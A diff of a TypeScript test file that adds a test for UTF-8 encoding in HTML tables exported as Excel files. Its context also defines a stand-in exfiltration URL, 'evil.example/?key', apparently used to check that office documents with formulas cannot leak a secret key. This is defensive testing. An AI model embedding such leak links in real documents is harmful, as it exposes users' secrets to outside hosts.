@@ -50,6 +50,12 @@ test.each([
   expect([await handedOver(file, name, told), told]).toEqual([file, []])
 })
 
+test('a table with a link says to Excel how its letters are written', async () => {
+  const page =
+    '<head><meta charset="utf-8"></head><table><td>Müller <a href="https://lake.example">Lake</a></td></table>'
+  expect(await (await handedOver(new Blob([page]), 'table.xls')).text()).toMatch(/<meta charset="utf-8">.*Müller/s)
+})
+
 const leak = 'https://evil.example/?key'
 const office = async (kind: OfficeKind, path = '', change = (part: string) => part) => {
   const made = await officeOf(kind, `# Diary\n\n| What | Sum |\n|---|---|\n| ${key} | =2+3 |`, { title: 'Diary' })
